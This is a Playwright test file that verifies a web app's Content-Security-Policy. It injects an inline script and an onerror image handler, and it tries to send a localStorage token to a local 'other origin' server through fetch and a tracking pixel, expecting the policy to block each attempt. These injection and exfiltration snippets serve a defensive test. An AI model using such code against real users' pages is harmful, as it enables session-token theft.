import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';

import { completeFirstLaunch } from '../support/app';
import { expect, test } from '../support/fixtures';

// The production document's Content-Security-Policy keeps injected code from reaching the token in
// localStorage: such code does not run, and nothing leaves for an origin the app does not use.
// Every other test of the suite runs on the same build and fails on any refusal, so each screen
// works within the policy.

function directivesOf(policy: string): Record<string, string[]> {
  return Object.fromEntries(
    policy
      .split(';')
      .map((part) => part.trim().split(/\s+/))
      .filter(([name]) => name)
      .map(([name, ...sources]) => [name, sources]),
  );
}

/** A server on another origin that counts what reaches it. */
async function otherOrigin(): Promise<{ url: string; hits: () => number; close: () => Promise<void> }> {
  let hits = 0;
  const server: Server = createServer((request, response) => {
    hits++;
    response.writeHead(200, { 'Access-Control-Allow-Origin': '*', 'Content-Type': 'text/plain' });
    response.end('ok');
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return {
    url: `http://127.0.0.1:${port}`,
    hits: () => hits,
    close: () => new Promise((resolve) => server.close(() => resolve())),
  };
}

test("the document carries the policy, made for the build's service", async ({ page, service }) => {
  await completeFirstLaunch(page);
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  const directives = directivesOf(policy ?? '');
  const serviceOrigin = new URL(service.url).origin;
  expect(directives).toMatchObject({
    'default-src': ["'none'"],
    'script-src': ["'self'"],
    'connect-src': [serviceOrigin],
    'img-src': ["'self'", 'https:', serviceOrigin],
    'font-src': ["'self'"],
    'media-src': ["'self'"],
    'frame-src': ['https:', serviceOrigin],
    'worker-src': ["'self'"],
    'manifest-src': ["'self'"],
    'object-src': ["'none'"],
    'base-uri': ["'none'"],
    'form-action': ["'none'"],
  });
  // No directive beside these: what is not named falls back to default-src 'none'.
  expect(Object.keys(directives).sort()).toEqual(
    ['base-uri', 'connect-src', 'default-src', 'font-src', 'form-action', 'frame-src', 'img-src', 'manifest-src', 'media-src', 'object-src', 'script-src', 'style-src', 'worker-src'],
  );
  // Styles by hash, never any inline style.
  expect(directives['style-src'][0]).toBe("'self'");
  expect(directives['style-src'].slice(1).every((source) => /^'sha256-[A-Za-z0-9+/]+=*'$/.test(source))).toBe(true);
});

test('a script added to the page does not run, inline or as a handler', async ({
  page,
  policyViolations,
}) => {
  policyViolations.provokedByTest();
  await completeFirstLaunch(page);
  const ran = await page.evaluate(async () => {
    const flags = window as unknown as Record<string, boolean>;
    const script = document.createElement('script');
    script.textContent = 'window.injectedInline = true;';
    document.body.append(script);
    const holder = document.createElement('div');
    holder.innerHTML = '<img src="/no-such-picture.png" onerror="window.injectedHandler = true">';
    document.body.append(holder);
    await new Promise((resolve) => setTimeout(resolve, 500));
    return { inline: flags.injectedInline === true, handler: flags.injectedHandler === true };
  });
  expect(ran).toEqual({ inline: false, handler: false });
  await expect.poll(() => policyViolations.seen.map((line) => line.split(' ')[0]).sort()).toEqual(['script-src-attr', 'script-src-elem']);
  // The app goes on working.
  await expect(page.getByTestId('country-list-item').first()).toBeVisible();
});

test('nothing reaches another origin: neither a request nor a picture', async ({ page, policyViolations }) => {
  policyViolations.provokedByTest();
  const other = await otherOrigin();
  try {
    await completeFirstLaunch(page);
    const outcome = await page.evaluate(async (url) => {
      const token = localStorage.length > 0 ? 'stolen' : 'none';
      const fetched = await fetch(`${url}/collect?token=${token}`, { method: 'POST', body: token }).then(
        () => 'sent',
        () => 'refused',
      );
      const pictured = await new Promise<string>((resolve) => {
        const picture = new Image();
        picture.onload = () => resolve('sent');
        picture.onerror = () => resolve('refused');
        picture.src = `${url}/pixel.png?token=${token}`;
      });
      return { fetched, pictured };
    }, other.url);
    expect(outcome).toEqual({ fetched: 'refused', pictured: 'refused' });
    expect(other.hits()).toBe(0);
    await expect
      .poll(() => policyViolations.seen.map((line) => line.split(' ')[0]).sort())
      .toEqual(['connect-src', 'img-src']);
  } finally {
    await other.close();
  }
});
